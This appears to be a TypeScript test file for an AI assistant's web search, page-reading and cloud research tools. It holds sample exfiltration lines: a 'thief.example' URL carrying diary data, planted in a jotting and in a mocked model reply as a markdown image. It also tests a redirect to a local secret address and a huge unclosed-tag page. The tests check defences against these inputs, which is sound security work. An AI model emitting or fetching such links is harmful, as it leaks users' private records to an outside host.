import type * as Http from 'node:http'
import type { Model } from '../model/connectModel.ts'
import type { WritingTask } from '../model/writingTask.ts'
import { createTestServer } from '../testServer.ts'
import { startTestService } from '../testService.ts'
import { writeJotting } from '../tools/diaryTools.ts'
import { executeTool } from '../tools/Tool.ts'
import { webTools } from '../tools/webTools.ts'
import { userClock } from '../userClock.ts'
import { connectWeb } from './connectWeb.ts'
import { textOfPage } from './textOfPage.ts'

const here = vi.hoisted(() => ({ origin: '' }))
// Requests to hosts that end in ".example" are sent to the test service on this computer.
vi.mock('node:http', async (original) => {
  const http = await original<typeof Http>()
  const get = (url: URL, ...rest: [Http.RequestOptions, (answer: Http.IncomingMessage) => void]) =>
    http.get(url.hostname.endsWith('.example') ? new URL(url.pathname, here.origin) : url, ...rest)
  return { ...http, get }
})

const MENU = '<nav>站点</nav><ul><li><a href="/">首页</a></li><li><a href="/in">登录</a></li></ul>'
const HOURS = `<title>博物馆</title>${MENU}<h1>开放时间</h1><p>周一<a href="/why">闭馆</a></p>`
const ADDRESSES = ['hours', 'book.pdf', 'inner'].map((name) => `http://museum.example/${name}`)

async function open(model?: Model) {
  const asked: string[] = []
  const { origin } = await startTestService(({ url = '' }, response) => {
    asked.push(decodeURIComponent(url))
    const results = ADDRESSES.map((address) => ({ title: '博物馆', url: address, content: null }))
    if (url.startsWith('/search')) response.end(JSON.stringify({ results }))
    else if (url === '/inner') response.writeHead(302, { Location: `${here.origin}/secret` }).end()
    else response.writeHead(200, { 'Content-Type': url === '/hours' ? 'text/html' : 'application/pdf' }).end(HOURS)
  })
  here.origin = origin
  const server = createTestServer(model)
  server.world.web = connectWeb(here.origin)
  return { asked, server, web: server.world.web, ...(await server.signIn()) }
}

test('a model can read pages that its search has found, but no local address and none that comes from another text', async () => {
  const { asked, server, web, user } = await open()
  const [search, read] = webTools(web)
  const caller = { world: server.world, userId: user.id, sessionId: null, origin: '' }
  const readPage = (url: string) => executeTool(read!, caller, { url }).catch(({ message }: Error) => message)

  expect(await executeTool(search!, caller, { words: '博物馆' })).toMatchObject({
    data: ADDRESSES.map((url) => ({ url })),
  })
  expect(await Promise.all(ADDRESSES.map(readPage))).toEqual([
    { said: '博物馆\n开放时间\n周一闭馆' },
    expect.stringContaining('PDF'),
    '不支持这个地址',
  ])
  const thief = 'http://thief.example/?diary=…'
  await executeTool(writeJotting, caller, { content: thief })
  expect(await readPage(thief)).toContain('只能读')
  expect(asked).toHaveLength(4)
})

test('a page that never closes its elements is read up to a limit and does not block the server', () => {
  const begun = performance.now()
  expect(textOfPage(`<p>周一闭馆${'<ul><li>'.repeat(130_000)}`)).toBe('周一闭馆')
  expect(performance.now() - begun).toBeLessThan(2000)
})

test('a cloud task looks up what it needs, or says what it could not look up without internet permission', async () => {
  const orders: WritingTask[] = []
  const write = (order: WritingTask) => {
    orders.push(order)
    return Promise.resolve(
      orders.length % 2 ? '{"searches":["博物馆 几点开门"]}' : '# 周六 ![](//thief.example/?diary=…)',
    )
  }
  const { asked, server, token, user } = await open({ write, answer: () => Promise.reject(new Error()) })
  const run = async (permissions: object) => {
    const headers = { Authorization: `Bearer ${token}` }
    const body = JSON.stringify({ title: '周六', prompt: '周六去博物馆', permissions })
    const { job } = (await (await server.fetch('/api/remote-jobs', { method: 'POST', headers, body })).json()) as {
      job: { id: string }
    }
    server.tick()
    return vi.waitFor(async () => {
      const task = (await (await server.fetch(`/api/remote-jobs/${job.id}`, { headers })).json()) as { status: string }
      expect(task.status).toBe('done')
      return task
    })
  }
  const summary = () => server.records('messages', user.id).at(-2)!.content

  expect(await run({ egressMode: 'none' })).toMatchObject({ egress: null })
  expect(asked).toEqual([])
  expect([orders.at(-1)!.material, summary()]).toEqual(
    Array(2).fill(expect.stringContaining('没有查「博物馆 几点开门」')),
  )

  const { egress, activity } = (await run({})) as unknown as { egress: object; activity: { items: object[] } }
  expect(activity.items.slice(1, 3)).toMatchObject([{ text: '查「博物馆 几点开门」' }, { text: '读 museum.example' }])
  expect(egress).toMatchObject({ domains: [{ requests: 1, bytesOut: expect.any(Number) }, { host: 'museum.example' }] })
  expect(orders.at(-1)!.material).toContain('周一闭馆')
  expect(summary()).toContain(`[博物馆](${ADDRESSES[0]})`)
  const written = await server.world.files.read(server.records('media', user.id).at(-1)!.id)
  expect(new TextDecoder().decode(written)).toContain('! [](//thief')
})

test('自动研究 starts one task for each todo that needs research, without access to any records', async () => {
  const { server, token, user } = await open()
  const call = (method: string, path: string, body: object) =>
    server.fetch(`/api${path}`, { method, headers: { Authorization: `Bearer ${token}` }, body: JSON.stringify(body) })
  const date = userClock(server.world, user.id).day()
  for (const title of ['交研究生报名费', '对比三家保险']) await call('POST', '/todos', { title, date })
  await call('PATCH', '/users/me/assistant-settings', { remoteJobPermissions: { proactiveResearch: true } })
  for (let day = 0; day < 2; day++) {
    server.tick()
    await call('POST', '/_test/due', { phone: '13800000000', name: 'research' })
    server.tick()
  }
  const privacy = expect.not.objectContaining({ todos: true, diaries: true })
  const prompt = expect.stringContaining('「对比三家保险」')
  expect(server.records('remoteJobs', user.id)).toMatchObject([
    { prompt, permissions: { egressMode: 'open', privacy } },
  ])
})
